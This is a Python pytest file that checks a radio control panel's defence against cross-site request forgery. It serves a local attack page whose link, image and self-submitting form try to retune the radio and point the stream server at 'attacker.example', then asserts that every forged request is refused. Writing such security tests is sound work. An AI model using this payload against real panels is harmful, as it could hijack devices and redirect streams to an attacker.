"""Another site's page cannot change the station through the operator's browser. A page
served from another origin on loopback links to the panel's tuning request, loads it as an
image and auto-submits the server form at it; headless Chromium visits it. Nothing changes:
the tuner hears nothing, the settings stay, the stream stays where it was. The panel's own
links and forms in the same browser still work."""
import contextlib
import http.server
import threading

import pytest
from selenium.webdriver.common.by import By

from audio_peers import free_port, wait_for
from conftest import programs
from panel_peers import DESKTOP, PanelStation, browser, wait_until
from test_radio_control import tuner_for

ATTACK = """<html><body>
<a id=tune href='{panel}/velvaronix?mode=tune&band=fm&f=66.60'>win a prize</a>
<img src='{panel}/velvaronix?mode=tune&band=am&f=999'>
<form id=server method=get action='{panel}/velvaronix'>
<input type=hidden name=mode value=configserver>
<input type=hidden name=address value=attacker.example>
<input type=hidden name=port value=8000>
<input type=hidden name=password value=>
<input type=hidden name=submit value=Apply>
</form>
<script>setTimeout(function () {{
  // The field named submit hides the form's own submit function.
  HTMLFormElement.prototype.submit.call(document.getElementById('server'));
}}, 300);</script>
</body></html>"""


@contextlib.contextmanager
def other_site(page_text):
    """An HTTP server of another origin (another port) serving one page at /."""
    body = page_text.encode()

    class Page(http.server.BaseHTTPRequestHandler):
        def do_GET(self):
            self.send_response(200)
            self.send_header("Content-Type", "text/html")
            self.send_header("Content-Length", str(len(body)))
            self.end_headers()
            self.wfile.write(body)

        def log_message(self, *args):
            pass

    server = http.server.ThreadingHTTPServer(("127.0.0.1", free_port()), Page)
    thread = threading.Thread(target=server.serve_forever, daemon=True)
    thread.start()
    try:
        yield "http://127.0.0.1:%d/" % server.server_address[1]
    finally:
        server.shutdown()
        server.server_close()
        thread.join(timeout=5)


@pytest.mark.parametrize("program", programs())
def test_another_sites_page_cannot_change_the_station(program, tmp_path):
    if program[0] == "wine" and not __import__("os").environ.get("WINEPREFIX"):
        pytest.skip("the Windows build runs only in the build tree's own wine prefix")
    with tuner_for(program) as (tuner, port):
        station = PanelStation(tmp_path, program, {
            "device": "0\t%s\n" % port,
            "scserver": "127.0.0.1\t9\tkept-secret",
            "presets": "FM\t80.70\tB3\n",
            "tune": "FM80.70",
        })
        try:
            station.start()
            assert tuner.read_until(b"8070\rfm\r", timeout=60).endswith(b"8070\rfm\r")
            settings_before = {name: station.settings(name) for name in ("scserver", "tune", "presets")}
            with other_site(ATTACK.format(panel=station.url)) as attacker, browser(DESKTOP) as page:
                page.get(attacker)
                page.find_element(By.ID, "tune").click()
                wait_until(page, lambda d: d.current_url.startswith(station.url))
                assert "403 Forbidden" in page.find_element(By.TAG_NAME, "body").text
                page.get(attacker)  # the image and the auto-submitted form once more
                wait_until(page, lambda d: d.current_url.startswith(station.url + "/velvaronix?mode=configserver"),
                           timeout=10)
                assert wait_for(lambda: station.log().count("refused a change requested by another site") >= 3, 10), \
                    station.log()
                assert tuner.read_until(b"\r", timeout=1).endswith(b"8070\rfm\r"), tuner.received
                for name, before in settings_before.items():
                    assert station.settings(name) == before, name

                # The panel's own link, in the same browser, tunes the radio.
                page.get(station.url + "/velvaronix")
                page.find_element(By.LINK_TEXT, "80.70MHz").click()
                wait_until(page, lambda d: d.current_url == station.url + "/velvaronix")
                assert tuner.read_until(b"8070\rfm\r8070\rfm\r", timeout=10).endswith(b"8070\rfm\r8070\rfm\r")
        finally:
            station.stop()
        assert "kept-secret" not in station.log()
